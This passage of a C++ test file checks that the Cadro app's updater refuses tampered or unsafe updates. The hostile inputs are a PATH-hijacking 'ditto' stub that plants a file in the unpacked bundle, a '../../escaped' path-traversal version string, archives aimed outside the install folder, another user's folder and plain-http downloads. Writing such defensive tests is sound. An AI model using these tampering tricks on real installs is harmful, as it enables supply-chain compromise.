        // Deleted: the downloads, what was unpacked, and nothing staged or installed.
        EXPECT_TRUE(stagedFiles().isEmpty());
        EXPECT_FALSE(QFileInfo::exists(install.home() + QStringLiteral("/.cadro/3.18.0")));
        // Only the running version's folder remains in .cadro, hidden entries included.
        EXPECT_EQ(QDir(install.home() + QStringLiteral("/.cadro")).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden),
                  (QStringList{QStringLiteral("3.17.0")}));
        EXPECT_TRUE(QDir(install.temporary()).entryList({QStringLiteral("cadro-update-*")}, QDir::Dirs).isEmpty());
        // Nothing landed at the paths the archives aimed at.
        EXPECT_FALSE(QFileInfo::exists(outside));
        EXPECT_FALSE(QFileInfo::exists(install.home() + QStringLiteral("/escaped")));
        EXPECT_EQ(prompts, 0);
        EXPECT_EQ(updater.currentVersion, QStringLiteral("3.17.0"));
        sim.reset();
        QFile::remove(scratch.file(QStringLiteral("backend.sqlite")));
        releases.requests.clear();
    }
}

// The manager is checked again as ditto unpacked it, since that is what the manager will run.
TEST_F(CadroUpdaterTest, AManagerChangedWhileUnpackedIntoPlace_IsRemovedAndNothingIsOffered)
{
    CompanionInstall install(CompanionInstall::Manager::recording, QStringLiteral("3.17.0"));
    // A ditto first on PATH that unpacks as the real one, then adds a file to the bundle.
    writeUpdaterFile(install.file(QStringLiteral("bin/ditto")),
                     QStringLiteral("#!/bin/sh\n'%1/ditto' \"$@\" || exit $?\necho x > \"$3CManager.app/Contents/dropped\"\n")
                         .arg(standinDir())
                         .toUtf8(),
                     true);
    publish(QStringLiteral("3.18.0"));
    startBackend(Json{{"product_versions",
                       Json::array({row(QStringLiteral("3.18.0"), releases.address() + QStringLiteral("/r"), QStringLiteral("2026-07-01"))})}});
    QDir().mkpath(install.home() + QStringLiteral("/.cadro"));
    int prompts = 0;
    CadroUpdater updater([&] { ++prompts; });

    run(updater.checkForUpdates([&] { return !log.hasPrefix(QStringLiteral("Update rejected: ")); }));

    // The manager is rejected as unpacked, after the server had already passed and warmed up.
    EXPECT_EQ(log.lines().filter(QStringLiteral("Update rejected: ")),
              QStringList{QStringLiteral("Update rejected: manager.zip: CManager.app: a sealed resource is missing or invalid")});
    EXPECT_TRUE(QFile::exists(warmUps())) << "the checked server warmed up";
    EXPECT_TRUE(stagedFiles().isEmpty());
    // The version folder is left empty.
    EXPECT_TRUE(QDir(install.home() + QStringLiteral("/.cadro/3.18.0")).isEmpty(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden));
    EXPECT_EQ(prompts, 0);
}

// Without a team of its own the running app cannot tell a release of its developer from any other.
TEST_F(CadroUpdaterTest, AnAppWithoutATeam_TakesNoUpdate)
{
    CompanionInstall install(CompanionInstall::Manager::recording, QStringLiteral("3.17.0"));
    // Signed with "-", the running bundle carries no team, as the rejection line reports.
    signCode(install.bundle(), QStringLiteral("-"));
    publish(QStringLiteral("3.18.0"));
    startBackend(Json{{"product_versions",
                       Json::array({row(QStringLiteral("3.18.0"), releases.address() + QStringLiteral("/r"), QStringLiteral("2026-07-01"))})}});
    QDir().mkpath(install.home() + QStringLiteral("/.cadro"));
    CadroUpdater updater([] {});

    run(updater.checkForUpdates([&] { return !log.hasPrefix(QStringLiteral("Update rejected: ")); }));

    EXPECT_EQ(log.lines().filter(QStringLiteral("Update rejected: ")),
              QStringList{QStringLiteral("Update rejected: main.zip: this app carries no team identifier to compare with (none set)")});
    EXPECT_FALSE(QFile::exists(warmUps()));
    EXPECT_TRUE(stagedFiles().isEmpty());
}

// A Cadro folder of another user's: no release is downloaded into it, let alone run from it.
TEST_F(CadroUpdaterTest, ACadroFolderOfAnotherUser_TakesNoUpdate)
{
    // Only root can give a folder to another user, so the test skips otherwise.
    if (::geteuid() != 0)
        GTEST_SKIP() << "a folder of another user needs root to make";
    CompanionInstall install(CompanionInstall::Manager::recording, QStringLiteral("3.17.0"));
    publish(QStringLiteral("3.18.0"));
    startBackend(Json{{"product_versions",
                       Json::array({row(QStringLiteral("3.18.0"), releases.address() + QStringLiteral("/r"), QStringLiteral("2026-07-01"))})}});
    const QString cadro = install.home() + QStringLiteral("/.cadro");
    // Gives .cadro to another user and group id.
    ASSERT_EQ(::chown(QFile::encodeName(cadro).constData(), 65534, 65534), 0);
    int prompts = 0;
    CadroUpdater updater([&] { ++prompts; });

    run(updater.checkForUpdates([&] { return !log.hasPrefix(QStringLiteral("Error checking for updates: ")); }));

    EXPECT_TRUE(log.has(QStringLiteral("Error checking for updates: ") + cadro + QStringLiteral(" belongs to another user of this computer")))
        << log.dump();
    // The update is refused before any archive is fetched.
    EXPECT_TRUE(releases.requests.isEmpty());
    EXPECT_FALSE(QFile::exists(warmUps()));
    EXPECT_FALSE(QFileInfo::exists(cadro + QStringLiteral("/3.18.0")));
    EXPECT_EQ(prompts, 0);
}

TEST_F(CadroUpdaterTest, AVersionThatCouldLeaveTheCompanionFolderIsRefused)
{
    CompanionInstall install;
    // Used as a path, this version's ".." parts would point outside .cadro.
    startBackend(Json{{"product_versions",
                       Json::array({row(QStringLiteral("../../escaped"), releases.address(), QStringLiteral("2026-07-01"))})}});
    QDir().mkpath(install.home() + QStringLiteral("/.cadro"));
    CadroUpdater updater([] {});

    run(updater.checkForUpdates([&] { return !log.hasPrefix(QStringLiteral("Error checking for updates: ")); }));

    EXPECT_TRUE(log.hasPrefix(QStringLiteral("Error checking for updates: The release's version is not usable")));
    EXPECT_TRUE(releases.requests.isEmpty());
    EXPECT_FALSE(QFileInfo::exists(install.home() + QStringLiteral("/escaped")));
}

TEST_F(CadroUpdaterTest, PlainHttpFromAnotherMachineIsRefused)
{
    CompanionInstall install;
    // The base URL is plain http on a host other than this machine.
    startBackend(Json{{"product_versions",
                       Json::array({row(QStringLiteral("3.18.0"), QStringLiteral("http://downloads.example.invalid"),
                                        QStringLiteral("2026-07-01"))})}});
    QDir().mkpath(install.home() + QStringLiteral("/.cadro"));
    CadroUpdater updater([] {});

    run(updater.checkForUpdates([&] { return !log.hasPrefix(QStringLiteral("Error checking for updates: ")); }));

    // The download is refused and nothing is staged.
    EXPECT_TRUE(log.has(QStringLiteral("Download not successful")));
    EXPECT_EQ(log.lines().filter(QStringLiteral("Status: running")).size(), 1);
    EXPECT_TRUE(stagedFiles().isEmpty());
}

TEST_F(CadroUpdaterTest, RestartNowAsksTheManagerForUpdate)
{
    // Points the manager port at the release server, whose /update answers "ok".
    preferences.store().setInt(QString::fromLatin1(managerPortKey), releases.port);
    run(CadroUpdater::triggerUpdateManager());
    EXPECT_EQ(releases.requests, QStringList{QStringLiteral("/update")});

    // On a port nothing listens on, the call throws.
    preferences.store().setInt(QString::fromLatin1(managerPortKey), freePort());
    EXPECT_ANY_THROW(run(CadroUpdater::triggerUpdateManager()));
}

} // namespace
